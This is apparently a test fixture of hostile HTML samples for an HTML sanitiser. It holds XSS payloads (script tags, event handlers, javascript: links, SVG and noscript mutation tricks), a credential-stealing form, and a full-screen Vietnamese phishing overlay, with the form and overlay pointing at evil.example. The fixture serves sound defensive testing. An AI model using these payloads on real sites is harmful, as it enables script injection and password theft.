// Hostile server HTML, shared by the sanitiser's tests in jsdom and in Chromium. Each sample, if
// it got through, would set `window.__pwned` or leave a forbidden element behind.

/**
 * A link laid over the whole app, back button included, dressed as the app's own message: a tap
 * anywhere would open the sender's page.
 */
const HOSTILE_OVERLAY =
  '<a id="hostile-overlay" href="https://evil.example/login" style="position:fixed;inset:0;top:0;left:0;' +
  'width:100vw;height:100vh;z-index:2147483647;transform:translate(0,0);background:#fff">' +
  'Phiên đăng nhập đã hết hạn. Nhập lại mật khẩu</a>';

export const HOSTILE_HTML: readonly (readonly [string, string])[] = [
  ['script element', '<p>a</p><script>window.__pwned = 1</script>'],
  ['event attribute', '<img src="x" onerror="window.__pwned = 2"><p onclick="window.__pwned = 2">b</p>'],
  ['javascript: link', '<a href="javascript:window.__pwned = 3">c</a>'],
  ['data: link', '<a href="data:text/html,<script>window.__pwned=4</script>">d</a>'],
  [
    'form with inputs',
    '<form action="https://evil.example/steal"><input name="p"><button>Go</button><textarea></textarea><select><option>1</option></select></form>',
  ],
  ['style element', '<style>body { display: none }</style><p>e</p>'],
  ['srcdoc frame', '<iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>'],
  ['frame from an unlisted host', '<iframe src="https://evil.example/frame"></iframe>'],
  ['plain-http frame', '<iframe src="http://www.youtube.com/embed/x"></iframe>'],
  [
    'nested svg',
    '<svg><g><script>window.__pwned = 6</script><foreignObject><img src=x onerror="window.__pwned=6"></foreignObject></g></svg>',
  ],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:window.__pwned=7"/><text y="20">x</text></a></svg>',
  ],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=8>">'],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
  ],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['fixed overlay over the whole app', HOSTILE_OVERLAY],
];

/** Elements none of the samples may leave in the page. */
export const FORBIDDEN_SELECTOR =
  'script, form, input, button, textarea, select, style, object, embed, meta, svg, iframe[srcdoc], [onerror], [onclick], ' +
  '[style*="position"], [style*="z-index"], [style*="inset"], [style*="transform"]';
